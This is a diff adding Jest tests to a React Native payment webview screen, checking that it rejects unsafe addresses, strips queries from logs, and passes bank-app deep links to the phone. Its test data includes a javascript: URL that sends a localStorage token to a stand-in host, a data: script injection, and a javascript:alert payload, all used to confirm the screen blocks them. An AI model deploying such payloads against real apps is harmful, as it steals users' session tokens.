@@ -7,6 +7,7 @@ import {
   CheckinWebViewPaymentScreen,
   WEB_VIEW_PAYMENT_ERROR,
 } from '@/checkin/screens/payment/CheckinWebViewPaymentScreen';
+import { UriLauncher } from '@/common/UriLauncher';
 import { WebBrowserView } from '@/common/webview/WebBrowserView';
 import type { WebBrowserViewProps } from '@/common/webview/WebBrowserViewProps';
 import { RouteNames } from '@/domain/routes/RouteNames';
@@ -87,6 +88,69 @@ describe('CheckinWebViewPaymentScreen', () => {
     expect(screen.getByText(WEB_VIEW_PAYMENT_ERROR)).toBeTruthy();
     expect(world.calls.filter((c) => /^(pop|navigate)/.test(c))).toEqual([move]);
     expect(screen.queryByTestId('webview')).toBeNull();
+  });
+
+  it.each([
+    ['a script', 'javascript:fetch("https://x.example/?t="+localStorage.token)'],
+    ['a page in the address', 'data:text/html,<script>parent.postMessage(1)</script>'],
+    ['a plain http page', 'http://bank.example/acs/c1?session=S3CR3T'],
+    ['a page with credentials in it', 'https://user:pass@bank.example/acs/c1'],
+    ['a page of another app', 'bank100000000111://pay?session=S3CR3T'],
+  ])('opens no address that is %s and leaves, logging it without its query', async (_n, url) => {
+    const { world, logged } = await opened(url);
+    expect(screen.queryByTestId('webview')).toBeNull();
+    expect(screen.getByText(WEB_VIEW_PAYMENT_ERROR)).toBeTruthy();
+    expect(world.calls.filter((c) => /^(pop|navigate)/.test(c))).toEqual(['pop']);
+    expect(logged).toHaveLength(1);
+    expect(logged[0]!.options).toEqual({
+      fileName: 'checkin_web_view_payment_screen',
+      methodName: 'parsedAddress',
+      extra: { url: url.replace(/[?#].*$/, '') },
+    });
+  });
+
+  it("opens its own origin's bank page in the web build, and no other plain page", async () => {
+    const own = 'http://127.0.0.1:8824';
+    const before = Object.getOwnPropertyDescriptor(globalThis, 'location');
+    Object.defineProperty(globalThis, 'location', { value: { origin: own }, configurable: true });
+    try {
+      const { browser } = await opened(`${own}/checkin/bank/c1`);
+      expect(browser().props.source.uri).toBe(`${own}/checkin/bank/c1`);
+      await opened('http://127.0.0.1:9999/checkin/bank/c1');
+      expect(screen.getByText(WEB_VIEW_PAYMENT_ERROR)).toBeTruthy();
+    } finally {
+      if (before === undefined) Reflect.deleteProperty(globalThis, 'location');
+      else Object.defineProperty(globalThis, 'location', before);
+    }
+  });
+
+  it("hands a bank app's address over to the phone and stays on the page", async () => {
+    const handed: string[] = [];
+    const before = UriLauncher.opener;
+    UriLauncher.opener = { open: async (url) => (handed.push(url), true) };
+    try {
+      const { world, logged, browser } = await opened(BANK_PAGE);
+      const intent = 'intent://pay/c1#Intent;scheme=bankapp;package=ru.bank.app;end';
+      const request = (url: string, isTopFrame = true) =>
+        act(async () => browser().props.onShouldStartLoadWithRequest({ url, isTopFrame }));
+      const answers = [
+        await request(intent),
+        await request('bank100000000111://pay/c1'),
+        await request('bankapp://in-a-frame', false),
+        await request('javascript:alert(1)'),
+        await request(`${BANK_PAGE}/step-2`),
+        await request('http://127.0.0.1:8824/checkin/return#success'),
+        await request('about:blank', false),
+      ];
+      expect(answers).toEqual([false, false, false, false, true, true, true]);
+      expect(handed).toEqual([intent, 'bank100000000111://pay/c1']);
+      expect(screen.getByTestId('webview')).toBeTruthy();
+      expect(screen.queryByText(WEB_VIEW_PAYMENT_ERROR)).toBeNull();
+      expect(world.calls.filter((c) => /^(pop|navigate|push)/.test(c))).toEqual([]);
+      expect(logged).toEqual([]);
+    } finally {
+      UriLauncher.opener = before;
+    }
   });
 
   it('only logs a failed picture of the page, and leaves on a failure of the page itself', async () => {
